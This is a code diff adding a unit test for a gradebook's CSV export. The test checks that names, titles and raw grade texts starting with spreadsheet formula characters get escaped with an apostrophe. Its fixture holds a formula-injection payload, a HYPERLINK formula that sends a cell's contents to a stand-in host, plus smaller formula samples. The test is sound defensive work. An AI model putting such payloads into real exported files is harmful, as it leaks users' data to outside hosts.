@@ -1,5 +1,5 @@
 import { afterEach, describe, expect, it } from 'vitest';
-import { documentFixture, quickSeries } from '../../../../tests/support/gradebook';
+import { course, documentFixture, quickSeries } from '../../../../tests/support/gradebook';
 import { setLanguage } from '../../../shared/i18n';
 import type { Document } from '../../../shared/model/types';
 import type { Route } from '../../app/state';
@@ -198,5 +198,40 @@ describe('buildCsv', () => {
     expect(rows).toHaveLength(2);
     expect(rows[1]![0]).toBe('Rossi; "Detta"\nGiulia');
     expect(rows[1]).toHaveLength(rows[0]!.length);
+  });
+
+  it('writes names, titles and raw texts a spreadsheet would run as plain text, and grade texts as typed', () => {
+    const doc = documentFixture();
+    const klass = doc.years[0]!.classes[0]!;
+    const hostile = '=HYPERLINK("http://x.invalid/?"&A1;"clic")';
+    klass.students = [
+      { ...klass.students[0]!, id: 'h', lastName: hostile, firstName: '' },
+      { ...klass.students[0]!, id: 'r', lastName: 'Rossi', firstName: 'Giulia' },
+      { ...klass.students[0]!, id: 'v', lastName: 'Verdi', firstName: 'Anna' },
+    ];
+    const g = (value: number | null, raw: string, note = '') => ({ value, raw, note });
+    klass.courses = [
+      course({
+        assessments: [
+          { id: 'a1', title: '+1+1', date: '2025-10-01', tagIds: [], description: '' },
+          { id: 'a2', title: 'Verifica', date: '2025-10-02', tagIds: [], description: '' },
+          { id: 'a3', title: 'Orale', date: '2025-10-03', tagIds: [], description: '' },
+        ],
+        grades: {
+          // Raw texts as a file may hold them; notes are never written.
+          h: { a1: g(7, '=7', '@SUM(A1)'), a2: g(null, '- nota'), a3: g(null, '', '=1+1') },
+          r: { a1: g(5.75, '6-'), a2: g(5.25, '5+'), a3: g(5, '5') },
+          v: { a1: g(7.25, '7+'), a2: g(6.5, '6/7') },
+        },
+      }),
+    ];
+    const text = buildCsv(ctxFor(doc), 'grade', 2)!.text;
+    expect(readCsv(text)).toEqual([
+      ['Alunno', "'+1+1 01/10/2025", 'Verifica 02/10/2025', 'Orale 03/10/2025', 'Media finale'],
+      [`'${hostile}`, "'=7", "'- nota", '', '7,00'],
+      ['Rossi Giulia', '6-', '5+', '5', '5,33'],
+      ['Verdi Anna', '7+', '6/7', '', '6,88'],
+    ]);
+    expect(text).not.toContain('SUM');
   });
 });
